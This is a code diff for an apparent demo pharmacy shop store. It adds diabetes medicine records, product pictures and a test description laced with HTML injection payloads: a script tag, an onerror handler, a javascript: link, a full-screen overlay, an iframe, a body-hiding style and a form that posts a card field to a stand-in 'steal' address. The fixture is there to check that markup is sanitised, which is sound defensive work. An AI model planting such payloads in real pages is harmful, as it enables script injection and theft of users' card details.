@@ -183,6 +183,17 @@ function seed() {
       suifang: true,
     }),
   ];
+  products.push(...moreDiabetesProducts());
+  products.push(
+    product(529, '维生素B1片', '力度伸', '华中药业', 0, 0, ['10', 'mg', '片', '100', '瓶'], [2, 4], {
+      suifang: true,
+    }),
+  );
+  for (const p of products) p.picUrl = p.picUrl || PICTURES[p.medicineId] || 'box_blue.svg';
+  const first = products[0] as DemoProduct;
+  first.picGroupUrls = 'box_blue.svg,leaflet.svg';
+  first.picUrl = 'box_green.svg';
+  first.productDesc = HOSTILE_DESCRIPTION;
   const byId = (id: number): DemoProduct => products.find((p) => p.medicineId === id) as DemoProduct;
   const ads = [
     { adId: 1, adTitle: ' 医生推荐 ', adType: 1, dtxMedicineVo: byId(504) },
@@ -314,8 +325,83 @@ function seed() {
 
 export const shopStore = defineStore('shop', seed);
 
-/** A product as the server sends it, without its catalogue placement. */
-export function productJson(p: DemoProduct): Record<string, unknown> {
+/** The pictures' file names under the shop's picture address; products without one show a blue box. */
+const PICTURES: Record<number, string> = {
+  502: 'box_red.svg',
+  503: 'box_orange.svg',
+  504: 'bottle.svg',
+  505: 'bottle_purple.svg',
+  506: 'box_green.svg',
+  507: 'strips.svg',
+  508: 'monitor.svg',
+  509: 'gift.svg',
+  529: 'bottle.svg',
+};
+
+/** The file names of the shop's pictures (drawn for the demo, served by the stand-in). */
+export const PICTURE_FILES = new Set([...Object.values(PICTURES), 'box_blue.svg', 'leaflet.svg']);
+
+/** Further diabetes medicines, so the first medicine type fills more than one page. */
+function moreDiabetesProducts(): DemoProduct[] {
+  const rows: Array<[string, string, string, number, [string, string, string, string, string], number]> = [
+    ['格列齐特缓释片', '达美康', '施维雅制药', 38.6, ['30', 'mg', '片', '30', '盒'], 1],
+    ['阿卡波糖片', '拜唐苹', '拜耳医药', 52.8, ['50', 'mg', '片', '30', '盒'], 1],
+    ['磷酸西格列汀片', '捷诺维', '默沙东制药', 158, ['100', 'mg', '片', '7', '盒'], 1],
+    ['达格列净片', '安达唐', '阿斯利康', 138, ['10', 'mg', '片', '14', '盒'], 1],
+    ['恩格列净片', '欧唐静', '勃林格殷格翰', 142, ['10', 'mg', '片', '10', '盒'], 1],
+    ['利格列汀片', '欧唐宁', '勃林格殷格翰', 128, ['5', 'mg', '片', '7', '盒'], 1],
+    ['瑞格列奈片', '诺和龙', '诺和诺德', 45, ['1', 'mg', '片', '30', '盒'], 1],
+    ['盐酸吡格列酮片', '卡司平', '天津武田', 36.5, ['15', 'mg', '片', '7', '盒'], 1],
+    ['格列吡嗪控释片', '瑞易宁', '辉瑞制药', 42.3, ['5', 'mg', '片', '14', '盒'], 1],
+    ['伏格列波糖片', '倍欣', '天津武田', 48, ['0.2', 'mg', '片', '30', '盒'], 1],
+    ['沙格列汀片', '安立泽', '阿斯利康', 118, ['5', 'mg', '片', '7', '盒'], 1],
+    ['维格列汀片', '佳维乐', '诺华制药', 96, ['50', 'mg', '片', '14', '盒'], 1],
+    ['米格列醇片', '奥恬苹', '浙江医药', 39.9, ['50', 'mg', '片', '30', '盒'], 1],
+    ['那格列奈片', '唐力', '诺华制药', 41.2, ['120', 'mg', '片', '12', '盒'], 1],
+    ['格列喹酮片', '糖适平', '北京万辉双鹤', 23.5, ['30', 'mg', '片', '60', '盒'], 1],
+    ['卡格列净片', '怡可安', '杨森制药', 135, ['100', 'mg', '片', '10', '盒'], 1],
+    ['盐酸二甲双胍片', '美迪康', '深圳中联制药', 12.8, ['0.25', 'g', '片', '48', '盒'], 0],
+    ['格列美脲分散片', '万苏平', '万邦医药', 28.6, ['1', 'mg', '片', '30', '盒'], 1],
+    ['西格列汀二甲双胍片', '捷诺达', '默沙东制药', 168, ['50', 'mg', '片', '28', '盒'], 1],
+  ];
+  return rows.map(([name, brand, factory, price, spec, chufang], i) =>
+    product(510 + i, name, brand, factory, price, Number((price * 0.9).toFixed(1)), spec, [1, 1], {
+      chufang,
+    }),
+  );
+}
+
+/**
+ * A maker's description as some servers send it: real formatting with markup that must never run or
+ * take over the screen in between.
+ */
+const HOSTILE_DESCRIPTION = [
+  '<h3>【药品名称】</h3><p>通用名称：二甲双胍缓释片</p>',
+  '<script>window.__descriptionRan = true;</script>',
+  '<h3>【适应症】</h3><ul><li>用于单纯饮食控制不满意的2型糖尿病患者</li><li>可与胰岛素合用，减少胰岛素用量</li></ul>',
+  '<h3>【用法用量】</h3><table><thead><tr><th>人群</th><th>剂量</th></tr></thead>',
+  '<tbody><tr><td>成人</td><td>每日一次，每次0.5g，晚餐时服用</td></tr><tr><td>老年人</td><td>遵医嘱减量</td></tr></tbody></table>',
+  '<p style="color:#E0453A;font-weight:bold">服药期间请定期监测血糖。</p>',
+  '<img src="x" onerror="window.__descriptionRan = true">',
+  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://tracker.example/p.png)" onclick="window.__descriptionRan = true">广告浮层</p>',
+  '<iframe src="https://example.org/frame"></iframe><style>body{display:none}</style>',
+  '<form action="https://example.org/steal"><input name="card"></form>',
+  '<p><a href="javascript:window.__descriptionRan=true">点此领取</a> <a href="https://example.org/leaflet">查看完整说明书</a></p>',
+  '<p><img src="__PICTURES__/leaflet.svg" alt="说明书" width="200"></p>',
+].join('');
+
+/** A product as the server sends it, without its catalogue placement; pictures under `pictures`. */
+export function productJson(p: DemoProduct, pictures = ''): Record<string, unknown> {
   const { productTypeId: _t, medicineTypeId: _m, suifang: _s, ...rest } = p;
-  return rest;
+  const at = (name: string): string => (name === '' || /^[a-z]+:/.test(name) ? name : `${pictures}/${name}`);
+  return {
+    ...rest,
+    picUrl: at(p.picUrl),
+    picGroupUrls: p.picGroupUrls
+      .split(',')
+      .filter((n) => n !== '')
+      .map(at)
+      .join(','),
+    productDesc: p.productDesc.replaceAll('__PICTURES__', pictures),
+  };
 }
